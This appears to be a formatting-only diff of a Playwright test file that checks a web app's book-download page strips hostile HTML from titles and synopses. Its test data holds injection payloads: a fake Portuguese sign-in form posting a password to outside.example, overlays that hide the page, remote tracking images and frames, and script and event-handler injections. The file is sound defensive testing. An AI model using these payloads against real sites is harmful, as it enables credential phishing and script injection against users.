@@ -7,22 +7,34 @@ const ANDROID_AGENT = 'Mozilla/5.0 (Linux; Android 13; Pixel 7) AppleWebKit/537.
 const KEPT = ' <b>negrito</b>';
 
 const HOSTILE: Array<[string, string]> = [
-  ['a fake sign-in form that posts outside',
-    '<form action="https://outside.example/steal" method="post"><h3>Sua sessão expirou</h3><input name="senha"><button>Entrar</button></form>'],
-  ['styles that hide or cover the application',
-    '<style>body,main{display:none!important}</style><span style="position:fixed;inset:0;background:#fff;z-index:99999">x</span>'],
-  ['remote images and frames',
-    '<img src="https://outside.example/pixel.png"><iframe src="https://outside.example/"></iframe><svg><image href="https://outside.example/i.png"/></svg>'],
-  ['scripts and handlers',
-    '<img src=x onerror="window.__pwned=1"><script>window.__pwned=2</script><a href="javascript:window.__pwned=3">ver</a>'],
+  [
+    'a fake sign-in form that posts outside',
+    '<form action="https://outside.example/steal" method="post"><h3>Sua sessão expirou</h3><input name="senha"><button>Entrar</button></form>',
+  ],
+  [
+    'styles that hide or cover the application',
+    '<style>body,main{display:none!important}</style><span style="position:fixed;inset:0;background:#fff;z-index:99999">x</span>',
+  ],
+  [
+    'remote images and frames',
+    '<img src="https://outside.example/pixel.png"><iframe src="https://outside.example/"></iframe><svg><image href="https://outside.example/i.png"/></svg>',
+  ],
+  [
+    'scripts and handlers',
+    '<img src=x onerror="window.__pwned=1"><script>window.__pwned=2</script><a href="javascript:window.__pwned=3">ver</a>',
+  ],
 ];
 
-const DRAWN = 'form, input, button, textarea, select, style, img, iframe, svg, object, embed, [style], [onerror], [onclick], a[href^="javascript"], a[href*="outside.example"]';
+const DRAWN =
+  'form, input, button, textarea, select, style, img, iframe, svg, object, embed, [style], [onerror], [onclick], a[href^="javascript"], a[href*="outside.example"]';
 
 /** Counts every attempt to reach the outside address; none may get through. */
 async function watchOutside(page: Page): Promise<string[]> {
   const reached: string[] = [];
-  await page.route(/outside\.example/, (route) => { reached.push(route.request().url()); void route.abort(); });
+  await page.route(/outside\.example/, (route) => {
+    reached.push(route.request().url());
+    void route.abort();
+  });
   return reached;
 }
 
@@ -74,7 +86,9 @@ for (const [name, hostile] of HOSTILE) {
         await waitForApp(page);
         await signIn(page);
         await expect(page).toHaveURL(/#\/bookshelf$/);
-        await page.evaluate(() => { location.hash = '#/download/ciencias-6'; });
+        await page.evaluate(() => {
+          location.hash = '#/download/ciencias-6';
+        });
         await formattedOnly(page.locator('.download-title'));
         await formattedOnly(page.locator('.download-synopsis'));
 
